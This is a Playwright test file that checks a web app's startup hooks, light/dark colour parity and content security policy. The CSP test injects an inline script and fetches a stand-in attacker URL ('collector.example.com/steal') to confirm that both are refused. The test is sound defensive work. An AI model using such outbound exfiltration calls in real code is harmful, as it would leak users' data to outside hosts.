/*
 * Checks the app before any sign-in: what it starts, how it looks in both system colour modes, and
 * what its content security policy blocks. The first test uses the fixture's page, while the other
 * two open and close their own from the browser and pass baseURL on, so that the relative path '/'
 * resolves.
 */
import { test, expect } from './fixtures';

test('the app starts on the welcome route with no console error', async ({ page }) => {
  const problems: string[] = [];
  // Both listeners are attached before the page is opened, or errors raised while it loads would
  // be missed. This one collects logged errors, and the pageerror one below collects uncaught
  // exceptions.
  page.on('console', (message) => {
    if (message.type() === 'error') problems.push(message.text());
  });
  page.on('pageerror', (error) => problems.push(error.message));

  await page.goto('/');
  await expect(page.getByRole('button', { name: 'Ingresa con contraseña' })).toBeVisible();
  // Requires the launch element to be gone from the document, not merely hidden.
  await expect(page.locator('#launch')).toHaveCount(0);

  const platform = await page.evaluate(() => {
    const hooks = (
      window as unknown as {
        __appTestHooks: Record<string, { calls?: unknown[]; starts?: unknown[] }>;
      }
    ).__appTestHooks;
    // With optional chaining a missing hook gives undefined, so the comparison below fails with a
    // clear difference instead of an exception inside the page. The exact lists also require that
    // each was started once.
    return { crash: hooks.crashReporter?.calls, monitoring: hooks.monitoringAgent?.starts };
  });
  expect(platform.crash).toEqual([{ kind: 'initCloudPlatform', projectId: 'sandbox-project' }]);
  expect(platform.monitoring).toEqual([{ logLevel: 'Info' }]);
  expect(problems).toEqual([]);
});

test('light and dark system modes show the same colours', async ({ browser, baseURL }) => {
  const colours: string[] = [];
  for (const colorScheme of ['light', 'dark'] as const) {
    // Each mode gets a context of its own, so nothing stored in the light run carries over to the
    // dark one.
    const context = await browser.newContext({ colorScheme, baseURL });
    const page = await context.newPage();
    await page.goto('/');
    const button = page.getByRole('button', { name: 'Ingresa con contraseña' });
    await expect(button).toBeVisible();
    colours.push(
      await button.evaluate((el) => {
        const style = getComputedStyle(el);
        const body = getComputedStyle(document.body);
        // Joining the four colours lets one comparison cover them all: entry 0 is the light run
        // and entry 1 the dark one, and a difference in any of the four fails the test.
        return [style.color, style.backgroundColor, body.backgroundColor, body.color].join('|');
      }),
    );
    await context.close();
  }
  expect(colours[1]).toBe(colours[0]);
});

test('the built app refuses inline scripts and foreign connections', async ({
  browser,
  baseURL,
}) => {
  // A page of its own, so the refusals this test provokes do not fail it as violations.
  const page = await browser.newPage({ baseURL });
  const refused: string[] = [];
  page.on('console', (message) => {
    if (message.text().includes('Content Security Policy')) refused.push(message.text());
  });
  await page.goto('/');
  await expect(page.getByRole('button', { name: 'Ingresa con contraseña' })).toBeVisible();
  // An inline script that is allowed runs as soon as it is appended, so its marker is settled
  // before the fetch is awaited. Both outcomes of the fetch are turned into a word, so a refusal
  // comes back as a result and does not reject the evaluate call.
  const outcome = await page.evaluate(async () => {
    const inline = document.createElement('script');
    inline.textContent = 'window.__inlineRan = true;';
    document.head.append(inline);
    const foreign = await fetch('https://collector.example.com/steal').then(
      () => 'connected',
      () => 'refused',
    );
    return {
      inline: (window as unknown as { __inlineRan?: boolean }).__inlineRan === true,
      foreign,
    };
  });
  expect(outcome).toEqual({ inline: false, foreign: 'refused' });
  // A fetch can also fail because its host is unreachable, so the outcome alone does not prove the
  // policy acted. At least two policy messages are expected, one for the script and one for the
  // connection, and more are allowed.
  expect(refused.length).toBeGreaterThanOrEqual(2);
  await page.close();
});
